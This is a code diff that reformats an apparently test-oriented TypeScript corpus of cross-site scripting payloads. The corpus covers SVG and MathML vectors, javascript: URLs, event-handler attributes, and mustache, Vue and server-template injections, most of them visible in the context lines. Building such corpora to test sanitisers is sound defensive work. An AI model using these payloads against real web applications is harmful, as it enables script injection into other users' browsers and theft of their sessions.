@@ -36,7 +36,10 @@ export const xssCorpus: readonly Payload[] = [
   payload('svg-onload', (call) => `<svg onload="${call}">`),
   payload('svg-script', (call) => `<svg><script>${call}</script></svg>`),
   payload('svg-animate', (call) => `<svg><animate onbegin="${call}" attributeName="x" dur="1s"/></svg>`),
-  payload('svg-link', (call) => `<svg><a xlink:href="javascript:${call}"><text x="20" y="20">svg-link</text></a></svg>`),
+  payload(
+    'svg-link',
+    (call) => `<svg><a xlink:href="javascript:${call}"><text x="20" y="20">svg-link</text></a></svg>`,
+  ),
   payload('svg-foreign', (call) => `<svg><foreignObject><img src=x onerror=${call}></foreignObject></svg>`),
   payload('mathml-mutation', (call) => `<math><mtext><table><mglyph><style><img src=x onerror=${call}>`),
   // Frames, objects and navigations.
@@ -55,7 +58,10 @@ export const xssCorpus: readonly Payload[] = [
   payload('js-url-entity', (call) => `<a href="&#106;avascript:${call}">js-url-entity</a>`),
   // Event attributes, also breaking out of an attribute.
   payload('body-onload', (call) => `<body onload=${call}>`),
-  payload('div-onmouseover', (call) => `<div onmouseover="${call}" style="position:fixed;inset:0">div-onmouseover</div>`),
+  payload(
+    'div-onmouseover',
+    (call) => `<div onmouseover="${call}" style="position:fixed;inset:0">div-onmouseover</div>`,
+  ),
   payload('details-ontoggle', (call) => `<details open ontoggle=${call}>`),
   payload('input-autofocus', (call) => `<input autofocus onfocus=${call}>`),
   payload('marquee', (call) => `<marquee onstart=${call}>marquee</marquee>`),
@@ -64,7 +70,10 @@ export const xssCorpus: readonly Payload[] = [
   // Templates of view layers and string formatters.
   payload('mustache-constructor', (call) => `{{ constructor.constructor("${call}")() }}`),
   payload('mustache-window', (call) => `{{ $el.ownerDocument.defaultView.${call} }}`),
-  payload('vue-directive', (call) => `<div v-on:click="${call}" v-html="'<img src=x onerror=${call}>'">vue-directive</div>`),
+  payload(
+    'vue-directive',
+    (call) => `<div v-on:click="${call}" v-html="'<img src=x onerror=${call}>'">vue-directive</div>`,
+  ),
   payload('template-literal', (call) => `\${${call}}`),
   payload('server-template', (call) => `<%= ${call} %>#{${call}}`),
   payload('template-element', (call) => `<template><img src=x onerror=${call}></template>`),
